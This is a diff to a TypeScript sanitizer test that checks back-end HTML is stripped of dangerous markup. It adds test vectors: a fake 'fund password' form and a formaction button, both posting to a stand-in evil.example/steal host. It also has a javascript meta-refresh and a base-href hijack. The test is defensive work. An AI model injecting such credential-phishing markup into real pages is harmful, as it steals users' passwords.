@@ -21,7 +21,19 @@ const vectors: [string, string][] = [
   ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=1">'],
   ['base', '<base href="https://evil.example/">'],
   ['style block', '<style>body{display:none}</style>'],
+  [
+    'form asking for the fund password',
+    '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password" placeholder="请输入资金密码"><button>提交</button></form>',
+  ],
+  ['formaction button', '<button formaction="https://evil.example/steal" type="submit">确定</button>'],
+  [
+    'loose controls',
+    '<select name="s"><option>一</option></select><textarea name="t">说明</textarea><input type="image" src="https://img.example/b.png"><div contenteditable="true">输入</div>',
+  ],
 ];
+
+const FORM_CONTROLS =
+  'form, input, button, select, option, textarea, datalist, output, [action], [formaction], [form], [contenteditable]';
 
 const KEPT = '<p style="color: red">正文</p><img src="https://img.example/a.png">';
 
@@ -93,6 +105,7 @@ describe('back-end HTML in every place that shows it', () => {
       expect(shown.querySelector('script, iframe, object, embed, meta, base')).toBeNull();
       expect(shown.querySelector('[onerror], [onload]')).toBeNull();
       expect(shown.querySelector('a[href^="javascript"]')).toBeNull();
+      expect(shown.querySelector(FORM_CONTROLS)).toBeNull();
       expect(shown.querySelector('p')?.getAttribute('style')).toBe('color: red');
       expect(shown.querySelector('img')?.getAttribute('src')).toBe('https://img.example/a.png');
       expect(pwned()).toBeUndefined();
